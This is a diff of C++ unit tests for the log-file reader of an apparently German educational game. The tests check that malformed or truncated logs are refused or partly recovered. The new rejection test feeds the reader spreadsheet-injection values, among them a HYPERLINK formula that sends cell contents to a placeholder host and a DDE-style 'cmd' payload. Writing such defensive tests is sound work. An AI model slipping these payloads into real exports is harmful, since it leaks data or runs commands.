@@ -4,6 +4,7 @@
 #include <gtest/gtest.h>
 
 #include <string>
+#include <utility>
 
 #include "practicelog/log_format.h"
 
@@ -138,8 +139,6 @@ TEST(Read, AWindowsEditorsLineEndsAreAccepted) {
 
 TEST(Read, NamesEveryKindOfBadFileWithoutThrowing) {
     const std::string good = SampleLog();
-    std::string cut = good;
-    cut.pop_back(); // the last line without its end
     std::string late = good + TaskLine({"Massen", "1 g = ", "1", "1000 mg", false, 1, ""});
     std::string noHeader = "Messwirbel-Protokoll\t1\n";
     struct Row {
@@ -151,7 +150,6 @@ TEST(Read, NamesEveryKindOfBadFileWithoutThrowing) {
         {"empty", "", "kein Messwirbel-Protokoll"},
         {"foreign text", "Liebe Eltern,\n", "kein Messwirbel-Protokoll"},
         {"newer version", "Messwirbel-Protokoll\t2\n", "unbekannte Fassung"},
-        {"half-written line", cut, "halb geschrieben: die letzte Zeile"},
         {"header only begun", noHeader, "halb geschrieben: der Kopf"},
         {"task after the end", late, "beschädigt: Zeile 10 folgt auf die Endzeile"},
         {"not UTF-8", "Messwirbel-Protokoll\t1\nK\xFCrzel\tK07\n", "beschädigt: kein UTF-8"},
@@ -169,7 +167,7 @@ TEST(Read, NamesEveryKindOfBadFileWithoutThrowing) {
         {"unknown line", HeaderLines(SampleHeader()) + "Name\tMax Muster\n",
          "beschädigt: Zeile 7 ist unbekannt"},
         {"header after a task",
-         HeaderLines(SampleHeader()) + "Aufgabe\tM\tA\tB\tC\trichtig\t3\nKürzel\tK08\n",
+         HeaderLines(SampleHeader()) + "Aufgabe\tMassen\tA\tB\tC\trichtig\t3\nKürzel\tK08\n",
          "beschädigt: Zeile 8"},
         {"too large", "Messwirbel-Protokoll\t1\n" + std::string(MaxLogBytes, 'x'), "kein"},
     };
@@ -178,6 +176,61 @@ TEST(Read, NamesEveryKindOfBadFileWithoutThrowing) {
         EXPECT_FALSE(read.Log) << row.name;
         EXPECT_EQ(read.Problem.rfind(row.problemStart, 0), 0u) << row.name << ": " << read.Problem;
     }
+}
+
+// Only what the game writes: a field a spreadsheet would run as a formula,
+// a name of no family, a control character are refused with the line and
+// the number of tasks that go uncounted.
+TEST(Read, TakesOnlyWhatTheGameWrites) {
+    const std::string head = HeaderLines(SampleHeader());
+    const std::string task = "Aufgabe\tMassen\t1 kg = \t1000 g\t1000 g\trichtig\t4\n";
+    const std::pair<std::string, const char*> rows[] = {
+        {head + "Aufgabe\t=HYPERLINK(\"http://x.invalid/?\"&A1)\tA\tB\tC\tfalsch\t0\n",
+         "beschädigt: Zeile 7 nennt keine Familie des Spiels"},
+        {head + "Aufgabe\t@SUM(1+1)*cmd|x\tA\tB\tC\tfalsch\t0\n", "Zeile 7 nennt keine Familie"},
+        {head + "Aufgabe\t+1+1\tA\tB\tC\tfalsch\t0\n", "Zeile 7 nennt keine Familie"},
+        {head + "Aufgabe\tMassen \tA\tB\tC\tfalsch\t0\n", "Zeile 7 nennt keine Familie"},
+        {head + "Aufgabe\tMassen\t1 kg\r= \tB\tC\tfalsch\t0\n", "Zeile 7 enthält Steuerzeichen"},
+        {"Messwirbel-Protokoll\t1\nKürzel\tK07\nBeginn\t2026-12-17 08:05:09\nSpieltyp\t-1+1\n",
+         "beschädigt: Zeile 4 nennt keinen Spieltyp des Spiels"},
+        {"Messwirbel-Protokoll\t1\nKürzel\tK07\nZahlen\tDezimal\n",
+         "beschädigt: Zeile 3 nennt keine Zahlenart des Spiels"},
+        {head + task + "Auswahl\t++++--x\n" + task,
+         "beschädigt: Zeile 8 nennt keine Auswahl des Spiels (2 Aufgaben nicht gezählt)"},
+        {head + task + "Aufgabe\tMassen\tA\tB\tC\tja\t0\n",
+         "beschädigt: Zeile 8 ist keine vollständige Aufgabenzeile (2 Aufgaben nicht gezählt)"},
+        {head + "Zahlen\tKomma-Zahlen\nAufgabe\t=1\tA\tB\tC\tfalsch\t0\n",
+         "beschädigt: Zeile 8 nennt keine Familie des Spiels (1 Aufgabe nicht gezählt)"},
+    };
+    for (const auto& [bytes, problem] : rows) {
+        const ReadResult read = ReadLog("x", bytes);
+        EXPECT_FALSE(read.Log) << problem;
+        EXPECT_NE(read.Problem.find(problem), std::string::npos) << read.Problem;
+    }
+    for (std::string_view family : FamilyNames)
+        EXPECT_TRUE(ReadLog("x", head + "Aufgabe\t" + std::string(family) +
+                                     "\t1 = \t1\t1\trichtig\t1\nZahlen\tKomma-Zahlen\n")
+                        .Log)
+            << family;
+}
+
+// A write cut short leaves a half last line, perhaps in the middle of a
+// character: every whole line before it counts, and the cut is noted.
+TEST(Read, AHalfLastLineLosesOnlyItself) {
+    const std::string whole = HeaderLines(SampleHeader()) +
+                              TaskLine({"Zeiten", "1 h = ", "60 min", "60 min", true, 5, ""});
+    for (const std::string half : {"A", "Aufgabe\tFl\xC3", "Aufgabe\tMassen\t1 kg = \t1000 g"}) {
+        const ReadResult read = ReadLog("x", whole + half);
+        ASSERT_TRUE(read.Log) << read.Problem;
+        EXPECT_EQ(read.Log->Tasks.size(), 1u);
+        EXPECT_TRUE(read.Log->LastLineCut);
+        EXPECT_FALSE(read.Log->End);
+    }
+    const ReadResult complete = ReadLog("x", whole);
+    ASSERT_TRUE(complete.Log);
+    EXPECT_FALSE(complete.Log->LastLineCut);
+    EXPECT_EQ(ReadLog("x", "Messwirbel-Protokoll\t1\nKürzel\tK07\nBeg").Problem,
+              "halb geschrieben: der Kopf des Protokolls fehlt");
 }
 
 TEST(Stamp, ReadsOnlyWholeTimes) {
